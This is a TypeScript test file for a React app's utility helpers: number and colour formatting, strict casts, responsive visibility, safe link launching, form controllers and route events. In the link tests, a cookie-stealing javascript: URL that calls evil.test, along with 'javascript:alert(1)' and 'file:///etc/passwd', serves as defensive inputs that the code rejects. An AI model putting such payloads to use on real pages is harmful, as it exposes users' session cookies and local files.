/*
 * Pins down the behaviour of the helpers in util: number and colour conversion, strict casts,
 * width-based visibility, link opening, form values, route events and list handling. Pure
 * functions are mostly checked with tables of inputs and results. Hooks are rendered in small
 * throwaway components, where act lets React finish updating before the screen is read. The link
 * tests put a fresh fake launcher in place before each test and take it out afterwards, so they
 * can read from its list what was opened.
 */
import { act, cleanup, render, screen } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { setLauncherForTests } from '../platform/index';
import { FakeLauncher } from '../platform/launcher_fake';
import {
  around,
  CastError,
  castToType,
  colorFromCssString,
  controllerText,
  dateTimeFromSecondsSinceEpoch,
  DecimalType,
  divide,
  enumerate,
  FormatType,
  formatNumber,
  FormFieldController,
  isHttpsURL,
  launchDataURL,
  launchURL,
  mapWithoutNulls,
  responsiveVisibility,
  RouteObserver,
  secondsSinceEpoch,
  sortedList,
  useFormFieldValue,
  useResponsiveVisibility,
  useSafeSetState,
  withoutNulls,
} from './util';

// Unmounts what a test rendered, so that getByText in a later test cannot find leftover text.
afterEach(cleanup);

describe('formatNumber', () => {
  // Decimal style groups thousands, keeps at most three decimals and drops trailing zeros. Percent
  // multiplies by 100 and rounds to a whole number: 0.456 becomes 45.6 and then 46%, and 12.345
  // becomes 1234.5 and then 1,235%.
  it.each([
    [1000, FormatType.decimal, DecimalType.periodDecimal, '1,000'],
    [1234567.891, FormatType.decimal, DecimalType.periodDecimal, '1,234,567.891'],
    [5.0, FormatType.decimal, DecimalType.periodDecimal, '5'],
    [0.12345, FormatType.decimal, DecimalType.periodDecimal, '0.123'],
    [2.5005, FormatType.decimal, DecimalType.periodDecimal, '2.501'],
    [-150000, FormatType.decimal, DecimalType.automatic, '-150,000'],
    [4.5, FormatType.decimal, undefined, '4.5'],
    [1234.5, FormatType.decimal, DecimalType.commaDecimal, '1,234.5'],
    [0.5, FormatType.percent, undefined, '50%'],
    [0.456, FormatType.percent, undefined, '46%'],
    [1, FormatType.percent, undefined, '100%'],
    [0, FormatType.percent, undefined, '0%'],
    [12.345, FormatType.percent, undefined, '1,235%'],
    [1500, FormatType.compact, undefined, '1.5K'],
    [1500, FormatType.compactLong, undefined, '1.5 thousand'],
    [1000, FormatType.scientific, undefined, '1E3'],
    [1000.5, FormatType.custom, undefined, '1,000.5'],
  ])('%d as %s (%s) is %j', (value, type, decimal, text) => {
    expect(formatNumber(value, type, decimal)).toBe(text);
  });

  it('gives the empty text for no value, in every style', () => {
    // Looping over the values of FormatType brings a newly added style under this rule without a
    // change here.
    for (const type of Object.values(FormatType)) {
      expect(formatNumber(null, type)).toBe('');
      expect(formatNumber(undefined, type, DecimalType.periodDecimal)).toBe('');
    }
  });

  it('names its styles with their type', () => {
    expect(String(FormatType.percent)).toBe('FormatType.percent');
    expect(String(DecimalType.periodDecimal)).toBe('DecimalType.periodDecimal');
  });
});

describe('castToType', () => {
  // An int may be written as 3.0, since JavaScript has one number type and only the fraction
  // matters. Undefined comes back as null, and toBe would tell the two apart.
  it.each([
    ['int', 3.0, 3],
    ['int', -7, -7],
    ['double', 3, 3],
    ['double', 2.5, 2.5],
    ['string', 'x', 'x'],
    ['string', '', ''],
    ['bool', false, false],
    ['int', null, null],
    ['string', undefined, null],
  ] as const)('%s of %j is %j', (kind, value, result) => {
    expect(castToType(kind, value)).toBe(result);
  });

  // Nothing is converted on the way: the text '7' is not parsed to an int, 3.5 is not rounded and
  // 5 is not turned into text.
  it.each([
    ['int', 3.5],
    ['int', '7'],
    ['int', true],
    ['double', '2.5'],
    ['string', 5],
    ['bool', 'true'],
    ['int', [1]],
    ['string', { a: 1 }],
  ] as const)('refuses %s of %j', (kind, value) => {
    expect(() => castToType(kind, value)).toThrow(CastError);
  });
});

describe('responsiveVisibility', () => {
  const none = { tablet: false, tabletLandscape: false, desktop: false };
  // The rows sit on both sides of each limit. The tablet flag governs widths from 479 up to 767,
  // tabletLandscape from 767 up to 991, and desktop from 991 on; each lower limit belongs to the
  // wider range, so 766 with tablet off is hidden but 767 is shown.
  it.each([
    [320, {}, false],
    [478.9, {}, false],
    [479, {}, true],
    [479, { tablet: false }, false],
    [766, { tablet: false }, false],
    [767, { tablet: false }, true],
    [767, { tabletLandscape: false }, false],
    [990, { tabletLandscape: false }, false],
    [991, { tablet: false, tabletLandscape: false }, true],
    [991, { desktop: false }, false],
    [1400, none, false],
  ])('at width %d with %j gives %s', (width, flags, visible) => {
    expect(responsiveVisibility(width, flags)).toBe(visible);
  });

  it('follows the window width as it changes', () => {
    function Label() {
      return (
        <p>{useResponsiveVisibility({ tablet: false, tabletLandscape: false }) ? 'wide' : '-'}</p>
      );
    }
    vi.spyOn(window, 'innerWidth', 'get').mockReturnValue(360);
    render(<Label />);
    expect(screen.getByText('-')).toBeInTheDocument();
    // Changing the mocked width alone tells React nothing; the resize event below makes the hook
    // read it again. At 1024 the desktop range applies, so the two flags that are off no longer
    // hide the label.
    vi.spyOn(window, 'innerWidth', 'get').mockReturnValue(1024);
    act(() => {
      window.dispatchEvent(new Event('resize'));
    });
    expect(screen.getByText('wide')).toBeInTheDocument();
  });
});

describe('opening outside addresses', () => {
  let launcher: FakeLauncher;

  beforeEach(() => {
    launcher = new FakeLauncher();
    setLauncherForTests(launcher);
  });
  afterEach(() => {
    setLauncherForTests(null);
  });

  it('hands the address to the launcher', async () => {
    await launchURL('https://zarvello.test/site');
    await launchURL('whatsapp://send?phone=1');
    expect(launcher.opened).toEqual(['https://zarvello.test/site', 'whatsapp://send?phone=1']);
  });

  it('ignores the launcher’s answer', async () => {
    // A false answer is neither thrown nor passed on: the promise still resolves to undefined.
    launcher.answer = false;
    await expect(launchURL('https://zarvello.test/')).resolves.toBeUndefined();
  });

  it('fails at once on a text that is no address', async () => {
    await expect(launchURL('')).rejects.toThrow(TypeError);
    await expect(launchURL('/relative/path')).rejects.toThrow(TypeError);
    // The empty list shows that both texts were turned down before the launcher was asked to open
    // anything.
    expect(launcher.opened).toEqual([]);
  });

  it('reports a launcher failure with the address', async () => {
    // The rejection joins the address and the launcher's own message, so both can be read from one
    // error.
    launcher.failure = new Error('No Activity found');
    await expect(launchURL('https://pay.zarvello.test/app_payment.php?order_id=9')).rejects.toThrow(
      'Could not launch https://pay.zarvello.test/app_payment.php?order_id=9: No Activity found',
    );
  });

  // Only a full https address passes, with the scheme matched in either letter case. A bare host
  // such as zarvello.test/news is refused because it has no scheme.
  it.each([
    ['https://zarvello.test/news', true],
    ['HTTPS://ZARVELLO.TEST/', true],
    ['http://zarvello.test/', false],
    ['javascript:alert(1)', false],
    ['intent://scan#Intent;scheme=zxing;end', false],
    ['file:///etc/passwd', false],
    ['data:text/html,hi', false],
    ['zarvello.test/news', false],
    ['', false],
    [null, false],
  ])('a data link %j may be opened: %s', (text, allowed) => {
    expect(isHttpsURL(text)).toBe(allowed);
  });

  it('opens only https links that come from data, and logs others without the address', async () => {
    // Silences the console and records the calls, so the logged lines can be examined below.
    const log = vi.spyOn(console, 'log').mockImplementation(() => {});
    await expect(launchDataURL('https://zarvello.test/n?id=1')).resolves.toBe(true);
    await expect(launchDataURL('javascript:fetch("//evil.test?"+document.cookie)')).resolves.toBe(
      false,
    );
    await expect(launchDataURL('http://zarvello.test/?token=secret')).resolves.toBe(false);
    expect(launcher.opened).toEqual(['https://zarvello.test/n?id=1']);
    const lines = log.mock.calls.map((call) => String(call[0]));
    // Two of the three links are refused, which gives one line each. The words looked for below
    // occur only in the refused addresses, so finding one would mean that an address had leaked
    // into the log.
    expect(lines).toHaveLength(2);
    for (const line of lines) {
      expect(line).not.toContain('secret');
      expect(line).not.toContain('evil');
    }
  });
});

describe('useSafeSetState', () => {
  it('re-renders while mounted and does nothing after unmounting', () => {
    // A plain object that React does not watch: the new count reaches the screen only if the
    // update function also causes a render.
    const model = { count: 0 };
    let update: ((change?: () => void) => void) | null = null;
    function Counter() {
      const safeSetState = useSafeSetState();
      // Handed out of the component so the test can still call it once the component is gone.
      update = safeSetState;
      return <p>count {model.count}</p>;
    }
    const view = render(<Counter />);
    act(() => update!(() => (model.count += 1)));
    expect(screen.getByText('count 1')).toBeInTheDocument();
    view.unmount();
    const change = vi.fn();
    update!(change);
    // After unmounting, the change itself is skipped, not just the render, so a caller cannot
    // count on its side effects.
    expect(change).not.toHaveBeenCalled();
  });
});

describe('FormFieldController', () => {
  it('starts with its value and notifies whenever the value is replaced', () => {
    const controller = new FormFieldController<string[]>(['English']);
    const heard = vi.fn();
    const remove = controller.addListener(heard);
    expect(controller.value).toEqual(['English']);
    const same = controller.value;
    // Assigning the very same array is not a replacement, so listeners stay quiet.
    controller.value = same;
    expect(heard).not.toHaveBeenCalled();
    controller.value = ['فارسی'];
    controller.value = null;
    // One call for the new array and one for null, which counts as a value change like any other.
    // The count stays at two below because the listener has been removed by then.
    expect(heard).toHaveBeenCalledTimes(2);
    remove();
    controller.value = ['English'];
    expect(heard).toHaveBeenCalledTimes(2);
    expect(controller.initialValue).toEqual(['English']);
  });

  it('re-renders a view that reads it', () => {
    const controller = new FormFieldController<string>('Tehran');
    function City() {
      return <p>{useFormFieldValue(controller) ?? 'none'}</p>;
    }
    render(<City />);
    // The value is set from outside React, so act is needed for the new render to be done before
    // the check.
    act(() => {
      controller.value = 'Shiraz';
    });
    expect(screen.getByText('Shiraz')).toBeInTheDocument();
  });
});

describe('RouteObserver', () => {
  it('tells a subscribed view when its route is covered, uncovered and popped', () => {
    const observer = new RouteObserver<string>();
    const events: string[] = [];
    const card = {
      didPush: () => events.push('push'),
      didPushNext: () => events.push('pushNext'),
      didPopNext: () => events.push('popNext'),
      didPop: () => events.push('pop'),
    };
    observer.subscribe(card, 'course');
    // Subscribing the same view to the same route again has no effect: a single 'push' is recorded
    // for both calls.
    observer.subscribe(card, 'course');
    // The first argument is the route that moves and the second the one beneath it. With 'course'
    // beneath, the card hears pushNext and popNext; with 'course' moving, it hears pop. The
    // 'other' over 'home' step involves neither and adds nothing.
    observer.didPush('pdf', 'course');
    observer.didPop('pdf', 'course');
    observer.didPush('other', 'home');
    observer.didPop('course', 'home');
    observer.unsubscribe(card);
    observer.didPush('pdf', 'course');
    expect(events).toEqual(['push', 'pushNext', 'popNext', 'pop']);
  });
});

describe('lists and maps', () => {
  it('divide puts the separator only between neighbours', () => {
    expect(divide(['a'], '|')).toEqual(['a']);
    expect(divide([], '|')).toEqual([]);
    expect(divide(['a', 'b', 'c'], '|')).toEqual(['a', '|', 'b', '|', 'c']);
    // A separator function gets the index of the item before the gap, so the gap after 'a' is
    // gap0.
    expect(divide(['a', 'b', 'c'], (i) => `gap${i}`)).toEqual(['a', 'gap0', 'b', 'gap1', 'c']);
    expect(around(['a'], '|')).toEqual(['|', 'a', '|']);
  });

  it('enumerate, withoutNulls and mapWithoutNulls keep the order', () => {
    expect(enumerate(['x', 'y'])).toEqual([
      [0, 'x'],
      [1, 'y'],
    ]);
    // Only null and undefined are dropped. Zero here and the empty text below stay, so a plain
    // truthiness filter would not do.
    expect(withoutNulls([1, null, 0, undefined, 2])).toEqual([1, 0, 2]);
    // Compared as entries because toEqual on objects ignores the order of keys.
    expect(Object.entries(mapWithoutNulls({ b: '1', a: null, c: '', d: undefined }))).toEqual([
      ['b', '1'],
      ['c', ''],
    ]);
  });

  it('sortedList sorts by key, reversed when descending', () => {
    const items = [{ k: 'b' }, { k: 'a' }, { k: 'c' }];
    expect(sortedList(items, (i) => i.k, true).map((i) => i.k)).toEqual(['c', 'b', 'a']);
    expect(sortedList(items, (i) => i.k).map((i) => i.k)).toEqual(['a', 'b', 'c']);
    // Still in the starting order after two sorts: the caller's list must not be sorted in place.
    expect(items.map((i) => i.k)).toEqual(['b', 'a', 'c']);
  });

  it('controllerText is empty without a controller', () => {
    expect(controllerText(null)).toBe('');
    expect(controllerText({ text: 'note' })).toBe('note');
  });
});

describe('seconds and colours', () => {
  // Halves round away from zero, so -1500 ms gives -2, where Math.round(-1.5) would give -1.
  it.each([
    [1500, 2],
    [1499, 1],
    [0, 0],
    [-1500, -2],
    [-1499, -1],
  ])('secondsSinceEpoch of %i ms is %i', (ms, seconds) => {
    expect(secondsSinceEpoch(new Date(ms))).toBe(seconds);
  });

  it('dateTimeFromSecondsSinceEpoch counts from the epoch', () => {
    expect(dateTimeFromSecondsSinceEpoch(0).getTime()).toBe(0);
    expect(dateTimeFromSecondsSinceEpoch(1718000000).getTime()).toBe(1718000000000);
  });

  // The result is an unsigned ARGB number with full alpha on top: #3B008F becomes 0xff3b008f. A
  // bitwise OR alone would make it negative in JavaScript. Text that cannot be read as a colour,
  // including five hex digits, gives opaque black instead of throwing.
  it.each([
    ['#3B008F', 0xff3b008f],
    ['#F7E6F7', 0xfff7e6f7],
    ['rgb(255, 0, 0)', 0xffff0000],
    ['not a colour', 0xff000000],
    ['#12345', 0xff000000],
    ['', 0xff000000],
  ])('colorFromCssString(%j)', (text, argb) => {
    expect(colorFromCssString(text).value).toBe(argb);
  });
});
